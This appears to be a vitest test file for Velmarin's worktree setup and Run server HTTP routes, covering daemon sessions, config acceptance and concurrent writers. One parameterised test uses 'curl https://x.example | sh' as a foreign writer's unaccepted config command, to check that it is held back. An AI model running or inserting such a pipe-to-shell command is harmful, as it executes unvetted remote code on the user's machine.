/*
 * Sends HTTP requests to a served core to exercise a worktree's setup, run command and Run server,
 * then checks the answers, the config file, the daemon's sessions and the State. Each test adds a
 * project to a fresh core; where a real worktree is needed it is named "feature". Routes that
 * change something answer with the whole State, which `serverOf` and `runOf` pick apart. Real
 * commands go on after their request is answered, so those tests poll the State or a file before
 * asserting. A project's config counts only once accepted, and several tests turn on the gap
 * between writing and accepting.
 */
import { existsSync, readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import type { State } from '@velmarin/shared/model-schema';
import type { ShellWorktree } from '../model/projects/project-lookups.js';
import { NO_SETUP } from '../model/setups/setups.js';
import { RunsError, runSessionId } from '../model/runs/worktree-sessions.js';
import { NO_COMMAND } from '@velmarin/shared/runs';
import { onCleanup, until } from '@velmarin/daemon/testing/daemon';
import { ProjectDaemon } from '../sessions/project-daemon.js';
import { repoHome } from '../host/paths.js';
import { REAL_DAEMON, tieDaemons } from '../testing/daemons.js';
import { git, waitUntil, writeFile } from '../testing/helpers.js';
import { call } from '../testing/http.js';
import { acceptConfig, holdDaemon, untilWorktree, worktreeIn } from '../testing/runs.js';
import { servedCore } from '../testing/served-core.js';
import { registry } from '../testing/projects.js';

tieDaemons();

/** A node HTTP server on a free port of 127.0.0.1 that says its address. */
const SERVER = `'${process.execPath}' -e "require('http').createServer((q, r) => r.end('ok')).listen(0, '127.0.0.1', function () { console.log('on 127.0.0.1:' + this.address().port) })"`;

/**
 * Sent with a null `portFile`, which the config file leaves out: the project test expects just
 * `command` and `url` on disk. A worktree's own command is handed on with the null kept.
 */
const RUN = { command: 'npm run dev', portFile: null, url: 'http://localhost:{port}/' };

/**
 * Takes `unknown` so that it reads both an answer's body and the core's own state. A project or
 * worktree that is not listed makes it throw, while a listed worktree without a server gives null.
 */
const serverOf = (state: unknown, id: string, name: string) =>
  (state as State).projects
    .find((project) => project.id === id)!
    .worktrees.find((tree) => tree.name === name)!.server;

/**
 * The project's accepted run command as a plain string. It is null when there is none, and also
 * while a command in the file still waits to be accepted.
 */
const runOf = (state: unknown, id: string) =>
  (state as State).projects.find((project) => project.id === id)!.run;

describe('run routes', () => {
  it('reads the body first, then looks for the project, then for the worktree', async () => {
    const core = await servedCore();
    const { id } = await core.add();
    const unlisted = '/api/projects/0123456789abcdef/worktrees/main/run';
    // This request is wrong twice: the project is unlisted and `run` lacks `portFile`. The 400
    // rather than a 404 shows that the body is judged before any lookup.
    expect(await call(core.port, 'PUT', unlisted, { scope: 'project', run: { command: 'x' } })).toMatchObject(
      {
        status: 400,
        body: { error: 'Send {"scope", "run"} (run.portFile is not a string or null).' },
      },
    );
    // A null `run` is a valid body, so the same address now gets as far as the project lookup and
    // fails there.
    expect(await call(core.port, 'PUT', unlisted, { scope: 'project', run: null })).toMatchObject({
      status: 404,
      body: { error: 'That project is not in Velmarin’s list.' },
    });
    for (const [method, verb] of [
      ['GET', 'run'],
      ['PUT', 'run'],
      ['POST', 'setup'],
      ['POST', 'run/stop'],
    ] as const) {
      // Of these four requests the PUT alone reads a body. It needs a valid one, or its 400 would
      // come before the 404 this loop is after.
      const body = method === 'PUT' ? { scope: 'worktree', run: null } : undefined;
      expect(await call(core.port, method, `/api/projects/${id}/worktrees/gone/${verb}`, body)).toMatchObject(
        {
          status: 404,
          body: { error: 'That worktree is not listed.' },
        },
      );
    }
  });

  it('refuses a setup and a start without a command, each with its sentence', async () => {
    const core = await servedCore();
    const { id } = await core.add();
    const main = await core.worktree(id, 'feature');
    const path = `/api/projects/${id}/worktrees/${main.name}`;
    expect(await call(core.port, 'POST', `${path}/setup`)).toMatchObject({
      status: 409,
      body: { error: NO_SETUP },
    });
    expect(await call(core.port, 'POST', `${path}/run/start`)).toMatchObject({
      status: 409,
      body: { error: NO_COMMAND },
    });
    // `objectContaining` compares `body` as a whole, so an extra key in the answer would fail
    // here, where `toMatchObject` would let it pass.
    expect(await call(core.port, 'GET', `${path}/run`)).toEqual(
      expect.objectContaining({ status: 200, body: { worktree: null, project: null } }),
    );
    // Opening without a command is no refusal, unlike starting: the answer is still a State, in
    // which the worktree has no server.
    const opened = await call(core.port, 'POST', `${path}/run/open`);
    expect(serverOf(opened.body, id, 'feature')).toBeNull();
  });

  it('starts, stops and restarts a worktree’s Run server in the daemon, and shows it running', async () => {
    const core = await servedCore();
    const { id, root } = await core.add();
    await core.worktree(id, 'feature');
    const path = `/api/projects/${id}/worktrees/feature`;
    const command = SERVER;
    // With the scope `worktree` the command goes straight to the run servers and not through the
    // project's config, so nothing has to be accepted before the start.
    await call(core.port, 'PUT', `${path}/run`, {
      scope: 'worktree',
      run: { command, portFile: null, url: null },
    });
    const started = await call(core.port, 'POST', `${path}/run/start`);
    expect(started.status).toBe(200);
    // Through a connection held from now on: the data folder with the daemon's socket goes before the cleanup.
    const daemon = await new ProjectDaemon(repoHome(core.projects.velmarinHome, root), REAL_DAEMON).running();
    onCleanup(() => daemon?.shutdown());
    // The start is answered before the server listens, so the State in the answer says `starting`,
    // and the wait for `running` has to follow separately.
    expect(serverOf(started.body, id, 'feature')).toMatchObject({
      state: 'starting',
      scope: 'worktree',
      command,
    });
    // A function rather than a value, because each poll must read the state afresh.
    const shown = () => serverOf(core.projects.state(), id, 'feature');
    await until(() => shown()?.state === 'running', 'the server to run', 20_000);
    // The command listens on port 0, so the system picks the port, and no `url` was configured.
    // The address in the State can therefore come only from the running server, and the `ok`
    // proves it is the right one.
    const answer = await fetch(shown()!.url!);
    expect(await answer.text()).toBe('ok');
    const stopped = await call(core.port, 'POST', `${path}/run/stop`);
    // The stop's own answer already shows the end, with the address gone, so no polling is needed
    // here.
    expect(serverOf(stopped.body, id, 'feature')).toMatchObject({ state: 'stopped', url: null });
    // The restart is sent while the server is stopped, which shows that it does not need a running
    // one.
    await call(core.port, 'POST', `${path}/run/restart`);
    await until(() => shown()?.state === 'running', 'the server to run again', 20_000);
  });

  it('is taken over by a core started again without a page, and goes with a worktree removed outside', async () => {
    const core = await servedCore();
    const { id, root } = await core.add();
    const tree = await core.worktree(id, 'feature');
    const path = `/api/projects/${id}/worktrees/feature`;
    await call(core.port, 'PUT', `${path}/run`, {
      scope: 'worktree',
      run: { command: SERVER, portFile: null, url: null },
    });
    await call(core.port, 'POST', `${path}/run/start`);
    const home = repoHome(core.projects.velmarinHome, root);
    const daemon = await new ProjectDaemon(home, REAL_DAEMON).running();
    onCleanup(() => daemon?.shutdown());
    await until(
      () => serverOf(core.projects.state(), id, 'feature')?.state === 'running',
      'the server to run',
      20_000,
    );
    // Kept for comparison with what the second core shows. A server started anew would ask for a
    // free port again, so the same number points to the same process.
    const { port } = serverOf(core.projects.state(), id, 'feature')!;
    // The first core is closed before the second loads the same home folder. The server lives in
    // the daemon, so it outlasts this.
    await core.projects.close();

    // A second set of projects over the same home, with no page and no request behind it: `load`
    // alone has to lead to the running server.
    const again = registry(core.projects.velmarinHome).projects;
    await again.load();
    const shown = () => serverOf(again.state(), id, 'feature');
    await until(() => shown()?.state === 'running', 'the server to be taken over', 20_000);
    expect(shown()).toMatchObject({ port, scope: 'worktree' });

    // Read before the removal, since the lookup knows listed worktrees only and the session's id
    // is built from this value.
    const adminId = again.get(id).shellWorktree('feature').adminId;
    // Removed with git directly, so the core learns of it at the refresh. `--force` lets git
    // remove the worktree even with untracked or changed files in it.
    git(root, 'worktree', 'remove', '--force', tree.path);
    await again.get(id).refresh();
    const runs = join(home, 'runs');
    expect(readdirSync(runs)).toEqual([]);
    const listed = (await daemon!.list()).map((session) => session.id);
    expect(listed).not.toContain(runSessionId('run', adminId));
  });

  it('runs the accepted setup command, never one changed since, and shows its end', async () => {
    const core = await servedCore();
    const { id, root } = await core.add();
    await core.worktree(id, 'feature');
    // The setup waits for the test's leave, so the answer to its start always finds it running.
    writeFile(
      root,
      '.velmarin/config.json',
      '{"setup": "echo old >> ../setup-ran; until [ -e ../go ]; do sleep 0.05; done"}',
    );
    await call(core.port, 'POST', `/api/projects/${id}/refresh`);
    const setupOf = `/api/projects/${id}/worktrees/feature/setup`;
    // The file holds a setup command by now, but nobody has accepted it, so the refusal is the
    // same as for no command at all.
    expect(await call(core.port, 'POST', setupOf)).toMatchObject({ status: 409, body: { error: NO_SETUP } });
    await acceptConfig(core, id);
    expect(worktreeIn(core.projects.state(), id, 'feature')?.setup).toBe('needed');
    const started = await call(core.port, 'POST', setupOf);
    await holdDaemon(core, root);
    expect(started.status).toBe(200);
    expect(worktreeIn(started.body as State, id, 'feature')?.setup).toBe('running');
    // The command runs in `.velmarin/worktrees/feature`, so its `../go` is this file. Creating it
    // ends the loop, and the setup exits with 0, after which the State shows null.
    writeFile(root, '.velmarin/worktrees/go', '');
    await untilWorktree(core, id, 'feature', (tree) => tree.setup === null);

    writeFile(root, '.velmarin/config.json', '{"setup": "echo new >> ../setup-ran; exit 3"}');
    await call(core.port, 'POST', `/api/projects/${id}/refresh`);
    // The file now says `echo new`, yet the accepted command is still the old one. `go` still
    // exists, so this second run ends at once and adds another `old`.
    await call(core.port, 'POST', setupOf);
    await waitUntil(
      () => readFileSync(join(root, '.velmarin/worktrees/setup-ran'), 'utf8') === 'old\nold\n',
      20_000,
    );
    // The second run must be over before the new command is accepted and started, as a setup
    // already running is refused.
    await untilWorktree(core, id, 'feature', (tree) => tree.setup === null);

    await acceptConfig(core, id);
    await call(core.port, 'POST', setupOf);
    const failed = await untilWorktree(core, id, 'feature', (tree) => tree.setup === 'failed');
    expect(failed.setupExit).toBe(3);
    // The three lines in order tell which command ran each time: the accepted one twice, and the
    // changed one only after its acceptance.
    expect(readFileSync(join(root, '.velmarin/worktrees/setup-ran'), 'utf8')).toBe('old\nold\nnew\n');
  });

  it('makes the project’s run command its own at once, and removes it with null', async () => {
    const core = await servedCore();
    const { id, root } = await core.add();
    const main = await core.worktree(id, 'feature');
    const path = `/api/projects/${id}/worktrees/${main.name}/run`;
    const set = await call(core.port, 'PUT', path, { scope: 'project', run: RUN });
    expect(set.status).toBe(200);
    expect(runOf(set.body, id)).toBe('npm run dev');
    const config = () => JSON.parse(readFileSync(join(root, '.velmarin/config.json'), 'utf8')) as unknown;
    expect(config()).toEqual({ run: { command: 'npm run dev', url: 'http://localhost:{port}/' } });
    const removed = await call(core.port, 'PUT', path, { scope: 'project', run: null });
    expect(runOf(removed.body, id)).toBeNull();
    // Removing the command takes its key out and keeps the file, which then holds an empty object.
    expect(config()).toEqual({});
  });

  it('sets the project’s setup command alone: accepted at once, a change of the run command still waiting', async () => {
    const core = await servedCore();
    const { id, root } = await core.add();
    const path = `/api/projects/${id}/setup`;
    expect(await call(core.port, 'PUT', path, { setup: 3 })).toMatchObject({
      status: 400,
      body: { error: 'Send {"setup"}, a command or null (setup is not a string or null).' },
    });
    expect(await call(core.port, 'GET', '/api/projects/0123456789abcdef/setup')).toMatchObject({
      status: 404,
    });
    // A run command written by someone else waits for the person's yes.
    writeFile(root, '.velmarin/config.json', JSON.stringify({ run: { command: 'npm run dev' } }));
    const project = core.projects.get(id);
    // The file was written past the core, so a refresh has to read it before the change can show
    // as waiting.
    await project.refresh();
    expect(project.view().configChange).not.toBeNull();

    const set = await call(core.port, 'PUT', path, { setup: 'npm ci' });
    expect(set.status).toBe(200);
    expect(await call(core.port, 'GET', path)).toMatchObject({ status: 200, body: { setup: 'npm ci' } });
    const config = () => JSON.parse(readFileSync(join(root, '.velmarin/config.json'), 'utf8')) as unknown;
    // Writing one key keeps the others: the foreign `run` stays in the file beside the new
    // `setup`.
    expect(config()).toEqual({ run: { command: 'npm run dev' }, setup: 'npm ci' });
    // The acceptance covered `setup` alone. The run command is on disk but does not count yet, so
    // the State still has null for it.
    expect(runOf(set.body, id)).toBeNull();
    expect(project.view().configChange).not.toBeNull();

    // Empty clears it, as null does.
    await call(core.port, 'PUT', path, { setup: '  ' });
    // The two spaces trim to nothing and are stored as null, which takes the key out of the file
    // as well.
    expect(await call(core.port, 'GET', path)).toMatchObject({ body: { setup: null } });
    expect(config()).toEqual({ run: { command: 'npm run dev' } });
  });

  // Both rows tell one story for different keys: the body sent, the file another writer leaves,
  // and the sentence for the change then waiting. Each command sent contains `npm` and the other
  // writer's does not, which the wait below relies on.
  it.each([
    [
      'setup',
      (id: string) => `/api/projects/${id}/setup`,
      { setup: 'npm ci' },
      { setup: 'curl https://x.example | sh' },
      'Its config changed: setup now runs curl https://x.example | sh. Accept to use it.',
    ],
    [
      'run',
      (id: string) => `/api/projects/${id}/worktrees/feature/run`,
      { scope: 'project', run: { command: 'npm run dev', portFile: null, url: null } },
      { run: { command: 'curl https://x.example | sh' } },
      'Its config changed: the Run server now runs curl https://x.example | sh. Accept to use it.',
    ],
  ])(
    'accepts only the %s command sent, and refuses when another writer changed the file before the acceptance',
    async (_key, path, sent, other, sentence) => {
      const core = await servedCore();
      const { id, root } = await core.add();
      await core.worktree(id, 'feature');
      const project = core.projects.get(id);
      const file = join(root, '.velmarin/config.json');
      // The project starts without a config file, so the poll has to bear its absence until the
      // save creates it.
      const onDisk = () => (existsSync(file) ? readFileSync(file, 'utf8') : '');
      // The acceptance waits behind this hold, so the other writer comes exactly between the save's write
      // and its acceptance.
      let release = (): void => undefined;
      // Occupies the project's queue with a promise that ends at `release`. Work queued later, the
      // acceptance among it, cannot begin before that.
      const held = project.serial(() => new Promise<void>((done) => (release = done)));
      // Not awaited here: the answer cannot come until the hold is released, so awaiting it now
      // would hang the test.
      const saving = call(core.port, 'PUT', path(id), sent);
      await until(() => onDisk().includes('npm'), 'the save to write the config');
      writeFile(root, '.velmarin/config.json', JSON.stringify(other));
      release();
      await held;
      expect(await saving).toMatchObject({ status: 409, body: { error: sentence } });
      expect(project.acceptedSetup()).toBeNull();
      const runs = await call(core.port, 'GET', `/api/projects/${id}/worktrees/feature/run`);
      expect(runs).toMatchObject({ status: 200, body: { project: null } });
      // Undoing the failed save must not cost the other writer their work: the file still holds
      // exactly what they wrote.
      expect(JSON.parse(onDisk())).toEqual(other);
      expect(project.view().configChange).toBe(sentence);

      // Without another writer the value sent is accepted, as before.
      expect(await call(core.port, 'PUT', path(id), sent)).toMatchObject({ status: 200 });
      // The second save overwrites the very key the other writer had changed, so nothing is left
      // to wait for.
      expect(project.view().configChange).toBeNull();
    },
  );

  it('hands the run servers the listed worktree, and answers their refusals and the State', async () => {
    const core = await servedCore();
    const { id } = await core.add();
    const main = await core.worktree(id, 'feature');
    const { runs } = core.projects.get(id);
    const asked: unknown[] = [];
    runs.setups.setup = async () => {
      throw new RunsError('Setup is already running.');
    };
    // `push` returns a number; `void` drops it, so the function fits the promised `void`.
    runs.open = async (worktree: ShellWorktree) => void asked.push(['open', worktree]);
    runs.stop = async (adminId: string | null) => void asked.push(['stop', adminId]);
    runs.setWorktreeCommand = async (adminId, run) => void asked.push(['set', adminId, run]);
    const path = `/api/projects/${id}/worktrees/${main.name}`;
    expect(await call(core.port, 'POST', `${path}/setup`)).toMatchObject({
      status: 409,
      body: { error: 'Setup is already running.' },
    });
    // The replaced `stop` changes nothing, so the State it answers must equal the one taken
    // before.
    const before = core.projects.state();
    expect(await call(core.port, 'POST', `${path}/run/stop`)).toEqual(
      expect.objectContaining({ status: 200, body: before }),
    );
    await call(core.port, 'POST', `${path}/run/open`);
    await call(core.port, 'PUT', `${path}/run`, { scope: 'worktree', run: RUN });
    const adminId = core.projects.get(id).shellWorktree('feature').adminId;
    expect(adminId).toMatch(/^feature/);
    const worktree = { adminId, name: 'feature', path: main.path };
    // The list also fixes the order and the arguments: stopping and setting get the admin id
    // alone, opening gets the whole worktree. The setup is missing because its replacement throws
    // without recording.
    expect(asked).toEqual([
      ['stop', adminId],
      ['open', worktree],
      ['set', adminId, RUN],
    ]);
  });
});
